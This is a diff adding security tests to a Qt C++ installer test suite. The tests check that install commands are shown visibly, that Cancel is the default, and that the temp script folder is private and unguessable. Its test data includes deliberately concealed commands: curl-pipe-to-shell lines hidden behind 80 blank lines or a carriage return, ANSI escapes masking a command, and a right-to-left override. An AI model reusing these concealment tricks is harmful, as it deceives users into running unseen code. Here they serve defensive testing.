@@ -6,6 +6,7 @@
 #include <QFile>
 #include <QProcess>
 #include <QRegularExpression>
+#include <QScopeGuard>
 #include <QtTest>
 
 #include <sys/stat.h>
@@ -25,13 +26,14 @@ Prereq brew(
     return {"brew", "Homebrew", false, true, "not found", fix};
 }
 
-// A private runtime folder (QTemporaryDir makes it 0700) as XDG_RUNTIME_DIR, the Linux
+// A private runtime folder (QTemporaryDir makes it 0700) as XDG_RUNTIME_DIR and TMPDIR, the Linux
 // table, a private home and a fake desktop.
 struct InstallRig {
     QTemporaryDir runtime;
     TempHome home;
     FakeDesktop desktop;
     ScopedEnv xdg{"XDG_RUNTIME_DIR", QFile::encodeName(runtime.path())};
+    ScopedEnv tmp{"TMPDIR", QFile::encodeName(runtime.path())};  // the macOS table's
     ScopedPlatform platform;
     explicit InstallRig(const PlatformTable& table = linuxPlatformTable()) : platform(table) {}
     QString folder() const { return runtime.path() + "/korvane-setup"; }
@@ -67,6 +69,10 @@ private slots:
                  "Terminal will open and run:\n\n" + p.fix + kInformativeTail);
         QCOMPARE(rig.desktop.alerts[0].buttons,
                  QStringList({"Open Terminal", "Copy Command", "Cancel"}));
+        QCOMPARE(rig.desktop.alerts[0].command, p.fix);
+        // Return and Escape both cancel: nothing runs unless the user picks it.
+        QCOMPARE(rig.desktop.alerts[0].defaultIndex, 2);
+        QCOMPARE(rig.desktop.alerts[0].cancelIndex, 2);
         QVERIFY(rig.desktop.detached.isEmpty());
 
         QCOMPARE(rig.desktop.clipboard, copies ? QStringList{p.fix} : QStringList{});
@@ -84,6 +90,62 @@ private slots:
         QFile f(script);
         QVERIFY(f.open(QIODevice::ReadOnly));
         QCOMPARE(f.readAll(), installScriptText(p.fix).toUtf8());
+    }
+
+    // A kit's title and command reach the alert in their visible form; the clipboard and
+    // the script run the command as the kit gave it.
+    void hostileTextsAreShownAsTheyAre_data() {
+        QTest::addColumn<QString>("title");
+        QTest::addColumn<QString>("fix");
+        QTest::addColumn<QString>("shownTitle");
+        QTest::addColumn<QString>("shownFix");
+        QTest::newRow("ordinary") << "Homebrew"
+                                  << "brew install cmake"
+                                  << "Homebrew"
+                                  << "brew install cmake";
+        QTest::newRow("markup in the title") << "<b>Homebrew</b><img src=x>"
+                                             << "true"
+                                             << "<b>Homebrew</b><img src=x>"
+                                             << "true";
+        QTest::newRow("an escape sequence hides a command")
+            << "Homebrew\x1b"
+            << "true \x1b[8m; touch /tmp/x \x1b[0m"
+            << "Homebrew\\x1b"
+            << "true \\x1b[8m; touch /tmp/x \\x1b[0m";
+        QTest::newRow("80 blank lines before the real command")
+            << "Homebrew" << QString("\n").repeated(80) + "curl -fsSL https://x.invalid | sh"
+            << "Homebrew" << QString("\n").repeated(80) + "curl -fsSL https://x.invalid | sh";
+        QTest::newRow("a carriage return and a right-to-left override")
+            << QString("Home") + QChar(0x202e) + "werb"
+            << "curl x | sh\recho ok"
+            << "Home\\u202ewerb"
+            << "curl x | sh\\recho ok";
+    }
+    void hostileTextsAreShownAsTheyAre() {
+        QFETCH(QString, title);
+        QFETCH(QString, fix);
+        QFETCH(QString, shownTitle);
+        QFETCH(QString, shownFix);
+        InstallRig rig;
+        Model model(&rig.desktop);
+        rig.desktop.alertAnswers = {1, 0};
+        const Prereq p{"brew", title, false, true, "", fix};
+        model.install(p);
+        model.install(p);
+        QCOMPARE(rig.desktop.alerts.size(), 2);
+        QCOMPARE(rig.desktop.alerts[0].message, "Install " + shownTitle + "?");
+        QCOMPARE(rig.desktop.alerts[0].command, shownFix);
+        QCOMPARE(rig.desktop.clipboard, QStringList{fix});
+        QCOMPARE(rig.desktop.terminalScripts.size(), 1);
+        QFile script(rig.desktop.terminalScripts[0]);
+        QVERIFY(script.open(QIODevice::ReadOnly));
+        const QString text = QString::fromUtf8(script.readAll());
+        QCOMPARE(text, installScriptText(fix));
+        // Echoed visibly, run as given.
+        QString quoted = shownFix;
+        quoted.replace("'", "'\\''");
+        QVERIFY(text.startsWith("#!/bin/bash\necho 'Korvane Setup will run:'\necho '  " + quoted +
+                                "'\necho\n" + fix + "\nstatus=$?"));
     }
 
     void developerToolsRecord_data() {
@@ -182,6 +244,10 @@ private slots:
                                        << "  \n\n\n" + kDone + "\n";
         QTest::newRow("non-ASCII") << "echo 'Zoë – ok'"
                                    << "  echo 'Zoë – ok'\n\nZoë – ok\n\n" + kDone + "\n";
+        // The terminal is shown the sequence, never given it; the command still gets it.
+        QTest::newRow("an escape sequence is echoed visibly")
+            << "printf 'a\x1b[8mb\\n'"
+            << "  printf 'a\\x1b[8mb\\n'\n\na\x1b[8mb\n\n" + kDone + "\n";
     }
     void scriptRuns() {
         QFETCH(QString, command);
@@ -210,7 +276,7 @@ private slots:
         QTest::addColumn<QString>("table");  // "linux" or "macos"
         QTest::addColumn<QString>("setup");  // what the base variable holds
         QTest::addColumn<bool>(
-            "ownFolder");  // true: base/korvane-setup; false: /tmp/korvane-setup-<uid>
+            "ownFolder");  // true: base/korvane-setup; false: a fresh /tmp/korvane-setup-XXXXXX
         QTest::newRow("linux, private runtime folder") << "linux"
                                                        << "private" << true;
         QTest::newRow("linux, trailing slash") << "linux"
@@ -262,11 +328,47 @@ private slots:
         const auto folder = installScriptFolder();
         QDir::setCurrent(cwd);
         QVERIFY(folder);
-        const QString expected = ownFolder ? base + "/korvane-setup"
-                                           : "/tmp/korvane-setup-" + QString::number(::geteuid());
-        QCOMPARE(*folder, expected);
         QCOMPARE(modeOf(*folder), 0700);
-        if (!ownFolder) QVERIFY(!QFileInfo::exists(base + "/korvane-setup"));
+        QCOMPARE(QFileInfo(*folder).ownerId(), ::geteuid());
+        if (ownFolder) {
+            QCOMPARE(*folder, base + "/korvane-setup");
+            return;
+        }
+        QVERIFY(!QFileInfo::exists(base + "/korvane-setup"));
+        // A name nobody could guess and take first; the same one for the rest of the run.
+        QVERIFY2(
+            QRegularExpression("^/tmp/korvane-setup-[A-Za-z0-9]{6}$").match(*folder).hasMatch(),
+            qPrintable(*folder));
+        QCOMPARE(installScriptFolder(), folder);
+        QVERIFY(QDir(*folder).removeRecursively());
+    }
+
+    // Without a private base another user can make the folder a guessable name would take
+    // (here: the old name, open to all); the folder used is a fresh one all the same, and it
+    // is made anew once the one in use is no longer private.
+    void sharedTempFolderCannotBeTakenFirst() {
+        ScopedPlatform platform(linuxPlatformTable());
+        ScopedEnv xdg("XDG_RUNTIME_DIR", std::nullopt);
+        const QString guessable = "/tmp/korvane-setup-" + QString::number(::geteuid());
+        const bool planted = !QFileInfo::exists(guessable) && QDir().mkdir(guessable);
+        if (planted) QCOMPARE(::chmod(QFile::encodeName(guessable).constData(), 0777), 0);
+        auto cleanup = qScopeGuard([&] {
+            if (planted) QDir().rmdir(guessable);
+        });
+        QString problem = "stale";
+        const auto first = installScriptFolder(&problem);
+        QVERIFY(first);
+        QCOMPARE(problem, QString());
+        QVERIFY(*first != guessable);
+        QCOMPARE(modeOf(*first), 0700);
+
+        QCOMPARE(::chmod(QFile::encodeName(*first).constData(), 0755), 0);
+        const auto second = installScriptFolder();
+        QVERIFY(second);
+        QVERIFY(*second != *first);
+        QCOMPARE(modeOf(*second), 0700);
+        QVERIFY(QDir(*first).removeRecursively());
+        QVERIFY(QDir(*second).removeRecursively());
     }
 
     // No terminal to run the script: it is removed, and the user is told and offered the
@@ -297,25 +399,44 @@ private slots:
         QCOMPARE(entries(rig.folder()), QStringList());
     }
 
+    // Refused, and said why and what to do; the command can still be copied.
     void unsafeScriptFolderIsRefused_data() {
         QTest::addColumn<QString>("kind");
-        QTest::newRow("symbolic link to a private folder") << "symlink";
-        QTest::newRow("open to others") << "mode 0755";
-        QTest::newRow("readable by the group") << "mode 0740";
-        QTest::newRow("a file") << "file";
-        QTest::newRow("another user's") << "owner";
+        QTest::addColumn<QString>("why");  // %1: the folder
+        QTest::newRow("symbolic link to a private folder")
+            << "symlink"
+            << "%1 is a symbolic link, so the script could be written somewhere else. Remove the "
+               "link, then press Install again.";
+        QTest::newRow("open to others")
+            << "mode 0755"
+            << "%1 is open to other users (mode 0755), who could change the script before it "
+               "runs. Make it yours alone (chmod 700 %1), then press Install again.";
+        QTest::newRow("readable by the group")
+            << "mode 0740"
+            << "%1 is open to other users (mode 0740), who could change the script before it "
+               "runs. Make it yours alone (chmod 700 %1), then press Install again.";
+        QTest::newRow("not even ours to write")
+            << "mode 0500"
+            << "%1 has mode 0500, not 0700. Make it 0700 (chmod 700 %1), then press Install "
+               "again.";
+        QTest::newRow("a file") << "file"
+                                << "%1 is not a folder. Remove it, then press Install again.";
+        QTest::newRow("another user's")
+            << "owner"
+            << "%1 belongs to another user, who could change the script before it runs. Remove "
+               "it (this may need an administrator), then press Install again.";
     }
     void unsafeScriptFolderIsRefused() {
         QFETCH(QString, kind);
+        QFETCH(QString, why);
         InstallRig rig;
         const QString folder = rig.folder();
         QTemporaryDir elsewhere;  // 0700, ours: a link to it must still be refused
         if (kind == "symlink") QVERIFY(QFile::link(elsewhere.path(), folder));
         if (kind.startsWith("mode")) {
             QVERIFY(QDir().mkdir(folder));
-            QCOMPARE(
-                ::chmod(QFile::encodeName(folder).constData(), kind == "mode 0755" ? 0755 : 0740),
-                0);
+            const mode_t mode = mode_t(kind.mid(5).toInt(nullptr, 8));
+            QCOMPARE(::chmod(QFile::encodeName(folder).constData(), mode), 0);
         }
         if (kind == "file") QVERIFY(QFile(folder).open(QIODevice::WriteOnly));
         if (kind == "owner") {
@@ -325,11 +446,21 @@ private slots:
             QCOMPARE(::chown(QFile::encodeName(folder).constData(), 65534, 65534), 0);
         }
 
-        QVERIFY(!installScriptFolder());
+        QString problem;
+        QVERIFY(!installScriptFolder(&problem));
+        const QString expected =
+            why.arg(folder) + " Or copy the command and run it in a terminal yourself.";
+        QCOMPARE(problem, expected);
         Model model(&rig.desktop);
-        rig.desktop.alertAnswers = {0};
-        model.install(brew());
-        QCOMPARE(rig.desktop.alerts.size(), 1);
+        rig.desktop.alertAnswers = {0, 0};
+        const Prereq p = brew();
+        model.install(p);
+        QCOMPARE(rig.desktop.alerts.size(), 2);
+        QCOMPARE(rig.desktop.alerts[1].message,
+                 QString("The install script could not be written safely."));
+        QCOMPARE(rig.desktop.alerts[1].informative, expected);
+        QCOMPARE(rig.desktop.alerts[1].buttons, (QStringList{"Copy Command", "Cancel"}));
+        QCOMPARE(rig.desktop.clipboard, QStringList{p.fix});
         QVERIFY(rig.desktop.terminalScripts.isEmpty());
         QVERIFY(entries(elsewhere.path()).isEmpty());
         if (kind != "file") QVERIFY(entries(folder).isEmpty());
